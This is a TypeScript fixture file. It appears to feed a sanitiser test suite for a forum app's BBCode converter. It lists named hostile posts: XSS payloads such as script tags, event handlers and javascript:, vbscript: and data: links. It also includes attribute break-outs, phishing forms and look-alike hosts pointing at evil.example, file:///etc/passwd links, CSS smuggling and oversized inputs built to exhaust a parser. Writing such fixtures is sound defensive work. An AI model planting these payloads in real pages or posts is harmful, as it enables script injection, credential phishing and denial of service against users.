// Posts that members and attackers really type to break a reader's app: raw
// HTML, hidden addresses, attribute break-outs, styles smuggled through tag
// values, sizes and ids past any sane range, and posts built to make a
// careless converter rescan the rest of the body from every tag. Plain data:
// the stand-in host's seed generator reads it too, so keep the names stable.

export interface HostilePost {
  /**
   * Each name in the list differs from the others, so a name alone points at one post. A new entry
   * needs a name of its own to keep that true.
   */
  name: string;
  /**
   * The text exactly as the markup passes receive it, after TypeScript has resolved the escapes:
   * "<scr\nipt>" holds a real line break, "java\tscript" a real tab, and "r\\65" a single
   * backslash. HTML character references are not resolved by TypeScript, so "&lt;i&gt;" reaches a
   * pass as those nine characters and "&amp;lt;" keeps both of its levels. No expected output is
   * stored beside the markup, so whoever reads the list has to bring its own rule for what must
   * hold.
   */
  markup: string;
}

const NUL = '\u0000';

/**
 * The long entries are built by repeat when the module loads, so every importer pays for them. The
 * huge post is 59 characters taken 5000 times, 295,000 in all, and the line breaks come to
 * 200,000. Where openings never close, a pass that searches to the end of the body from each one
 * does work that grows with the square of the count: 20,000 bold openings in 60,000 characters
 * mean hundreds of millions of steps. Lowering the counts would hide that difference. The id
 * 9007199254740993 is one more than 2 to the power 53, and a JavaScript number rounds it to
 * 9007199254740992.
 */
export const hostilePosts: readonly HostilePost[] = [
  // Raw HTML typed into the post.
  { name: 'script element', markup: 'before <script>alert(document.cookie)</script> after' },
  { name: 'script with source', markup: '<script src="https://evil.example/x.js"></script>hello' },
  { name: 'event handler on a picture', markup: '<img src=x onerror="alert(1)">' },
  { name: 'event handler on a link', markup: '<a href="https://example.com" onclick="steal()">click</a>' },
  { name: 'iframe', markup: 'look <iframe src="https://evil.example/frame"></iframe> here' },
  { name: 'form with a password field', markup: '<form action="https://evil.example/login"><input name="password" type="password"><button>Log in</button></form>' },
  { name: 'meta refresh', markup: '<meta http-equiv="refresh" content="0;url=https://evil.example/">' },
  { name: 'base element', markup: '<base href="https://evil.example/">[url=/forums/]home[/url]' },
  { name: 'style element', markup: '<style>body{display:none}</style>visible' },
  { name: 'object and embed', markup: '<object data="x.swf"><embed src="x.swf"></object>' },
  { name: 'svg with onload', markup: '<svg onload="alert(1)"><circle r="9"/></svg>' },
  { name: 'split tag across a line break', markup: '<scr\nipt>alert(1)</scr\nipt>' },
  { name: 'mixed-case tags', markup: '<ScRiPt>alert(1)</sCrIpT><IfRaMe SRC="https://evil.example"></iFrAmE>' },
  { name: 'tag split by a bbcode tag', markup: '<scr[b][/b]ipt>alert(1)</script>' },
  { name: 'html comment hiding a tag', markup: '<!-- <script>alert(1)</script> -->shown' },
  { name: 'closing div breaking out of a quote', markup: '[quote=bob;5]inside</div></div><div class="myimage">https://evil.example/x.png</div>[/quote]' },

  // Character references the caller has already resolved to markup, and
  // references left over in the text.
  { name: 'typed entity markup arrives decoded', markup: '<b onmouseover="x()">bold?</b> &lt;i&gt;' },
  { name: 'double-escaped references', markup: '&amp;lt;script&amp;gt;alert(1)&amp;lt;/script&amp;gt;' },
  { name: 'numeric references', markup: '&#60;script&#62;alert(1)&#60;/script&#62; &#x3C;b&#x3E;' },

  // Quotes, brackets and closing tags in a tag's value, aimed at the
  // attribute the pass writes.
  { name: 'url value breaking out of href', markup: '[url=https://example.com/" onmouseover="alert(1)]link[/url]' },
  { name: 'url value with single quotes and brackets', markup: "[url=https://example.com/'><script>alert(1)</script>]x[/url]" },
  { name: 'url value with a closing div', markup: '[url=https://example.com/</div><div class="mention" userid="1">]x[/url]' },
  { name: 'colour value breaking out of style', markup: "[COLOR=red' onmouseover='alert(1)]text[/COLOR]" },
  { name: 'font value breaking out of style', markup: '[FONT=Arial\'></span><script>alert(1)</script>]text[/FONT]' },
  { name: 'email value breaking out of addr', markup: '[email="a@b.c" onclick="x()"]mail me[/email]' },
  { name: 'quote name with markup', markup: '[quote=<img src=x onerror=alert(1)>;12]hi[/quote]' },
  { name: 'quote name with quotes', markup: `[quote='bob" onclick="x();12']hi[/quote]` },
  { name: 'mention id breaking out of userid', markup: '@[bob](contact:5" onclick="x())' },
  { name: 'mention name with markup', markup: '@[bob<script>x()</script>](contact:5)' },
  { name: 'header value with markup', markup: '[header=<script>alert(1)</script>]x[/header]' },
  { name: 'u2b id breaking out of href', markup: '[u2b]abc" onclick="x()[/u2b]' },

  // Smilie codes and mentions inside addresses.
  { name: 'smilie code in a link address', markup: '[url=https://example.com/a:Db;)c]link :D[/url]' },
  { name: 'smilie code in a picture address', markup: '[img]https://example.com/pic:p:o.jpg[/img]' },
  { name: 'mention in a link address', markup: '[url]https://example.com/@[bob](contact:5)[/url]' },
  { name: 'mention in a picture address', markup: '[img]https://example.com/@[bob](contact:5).png[/img]' },
  { name: 'smilie code in a colour value', markup: '[COLOR=DarkRed]dark[/COLOR] [COLOR=:D]x[/COLOR]' },
  { name: 'smilie-like text after an escaped character', markup: 'R&D;) and a->) b<;)' },

  // Addresses with refused schemes, with blanks, tabs and nulls inside.
  { name: 'javascript link', markup: '[url=javascript:alert(1)]x[/url]' },
  { name: 'javascript link with blanks and case', markup: '[url= JaVaScRiPt :alert(1)]x[/url] [url]  javascript:alert(2)[/url]' },
  { name: 'javascript link with tabs and newlines', markup: '[url=java\tscript:alert(1)]x[/url] [url=java\nscript:alert(2)]y[/url]' },
  { name: 'javascript link with nulls', markup: `[url=java${NUL}script:alert(1)]x[/url] [url=${NUL}javascript:alert(2)]y[/url]` },
  { name: 'vbscript link', markup: '[url=vbscript:msgbox(1)]x[/url] [url=VBScript :msgbox(2)]y[/url]' },
  { name: 'data link and picture', markup: '[url=data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==]x[/url][img]data:image/svg+xml,<svg onload=alert(1)>[/img]' },
  { name: 'file link and picture', markup: '[url=file:///etc/passwd]x[/url] [img]file:///data/data/com.gearloft/databases/local_database.db[/img]' },
  { name: 'intent link', markup: '[url=intent://scan/#Intent;scheme=zxing;package=com.evil;end]x[/url] [url]intent:#Intent;action=android.intent.action.CALL;end[/url]' },
  { name: 'scheme with zero-width characters', markup: '[url=java\u200bscript:alert(1)]x[/url] [url=\ufeffjavascript:alert(2)]y[/url]' },
  { name: 'javascript in a u2b tag', markup: '[u2b]javascript:alert(1)[/u2b]' },

  // The forum's name on a foreign host.
  { name: 'forum name as a sub-domain of a foreign host', markup: '[url=https://www.gearloft.com.evil.example/forums/showthread.php?t=5]thread[/url]' },
  { name: 'forum name in a foreign path', markup: '[url]https://evil.example/www.gearloft.com/forums/[/url]' },
  { name: 'forum name as user info', markup: '[url=https://www.gearloft.com@evil.example/]login[/url]' },
  { name: 'look-alike forum host', markup: '[url=https://www.gear1oft.com/forums/]login[/url] [img]https://gearloft.com.evil.example/x.png[/img]' },

  // CSS smuggled through colour, background, font and size values.
  { name: 'colour smuggling more properties', markup: '[COLOR=red;position:fixed;top:0;left:0;width:100%;height:100%]cover[/COLOR]' },
  { name: 'colour with expression and url', markup: '[COLOR=expression(alert(1))]a[/COLOR] [BACKGROUND=url(javascript:alert(1))]b[/BACKGROUND]' },
  { name: 'font smuggling display', markup: '[FONT=Arial;display:none]hidden?[/FONT] [FONT=x;font-size:999px]big?[/FONT]' },
  { name: 'colour with escapes and comments', markup: '[COLOR=r\\65 d/**/;background:url(x)]a[/COLOR]' },
  { name: 'colour that is not a colour', markup: '[COLOR=]a[/COLOR] [COLOR=#12345G]b[/COLOR] [COLOR=rgb(1,2)]c[/COLOR]' },

  // Absurd sizes and ids.
  { name: 'size far beyond the scale', markup: '[SIZE=99999999999999999999999999]huge[/SIZE] [SIZE=0]tiny[/SIZE]' },
  { name: 'size that is no integer', markup: '[SIZE=big]a[/SIZE] [SIZE=1e9]b[/SIZE] [SIZE=_]c[/SIZE]' },
  { name: 'size with leading zeros', markup: '[SIZE=0003]a[/SIZE]' },
  { name: 'quote id beyond exact integers', markup: '[quote=bob;9007199254740993]hi[/quote] [quote=amy;-5]x[/quote]' },
  { name: 'mention id beyond exact integers', markup: '@[bob](contact:99999999999999999999) @[amy](contact:0x1F)' },
  { name: 'attachment id beyond exact integers', markup: '[attach]123456789012345678901234567890[/attach]' },

  // Deep nesting, huge posts, openings that never close.
  { name: 'deeply nested quotes', markup: `${'[quote=a;1]'.repeat(400)}deep${'[/quote]'.repeat(400)}` },
  { name: 'deeply nested bold and lists', markup: `${'[b][i][list][*]x\n'.repeat(300)}${'[/list][/i][/b]'.repeat(300)}` },
  { name: 'huge post', markup: 'A long paragraph about suspension geometry. [b]bold[/b] :)\n'.repeat(5000) },
  { name: 'thousands of unclosed bold openings', markup: '[b]'.repeat(20000) },
  { name: 'thousands of unclosed url openings', markup: '[url=https://example.com/]'.repeat(5000) },
  { name: 'thousands of unclosed quote openings', markup: `${'[quote=a'.repeat(5000)}${']'.repeat(5000)}` },
  { name: 'thousands of unclosed mixed openings', markup: '[email=[img][url][quote=x][u2b][header=[glftgalbox][LIST=1][COLOR=@[a](contact:1'.repeat(2000) },
  { name: 'thousands of line breaks', markup: '\n'.repeat(200000) },
  { name: 'thousands of list items', markup: `[list]${'[*]item\r\n'.repeat(10000)}[/list]` },

  // Names that a plain object would find on its prototype.
  { name: 'prototype names as tags', markup: '[constructor]x[/constructor] [__proto__]y[/__proto__] [toString]z[/toString]' },
  { name: 'prototype names as smilies', markup: ':constructor: :__proto__: :hasOwnProperty: :toString:' },
  { name: 'prototype names as colour and font', markup: '[COLOR=constructor]a[/COLOR] [FONT=__proto__]b[/FONT]' },

  // Replacement patterns in text.
  { name: 'replacement patterns in text', markup: "[b]$& and $1 and $$ and $` and $'[/b] [url=https://example.com/$1]$&[/url] @[$&](contact:1)" },

  // Invisible and direction-changing characters.
  { name: 'direction overrides', markup: 'file\u202egnp.exe [url=https://example.com/\u202e]\u202ekcilc[/url] \u2066iso\u2069' },
  { name: 'zero-width characters', markup: 'ze\u200bro\u200cwi\u200ddth\ufeff [b\u200b]not bold[/b]' },
  { name: 'null characters', markup: `nu${NUL}ll [b]bo${NUL}ld[/b] [url=https://example.com/${NUL}]x[/url]` },
  { name: 'line and paragraph separators', markup: '[u2b]abc\u2028def[/u2b] [glftgalbox]a\u2029b[/glftgalbox] line\u2028two' },
];
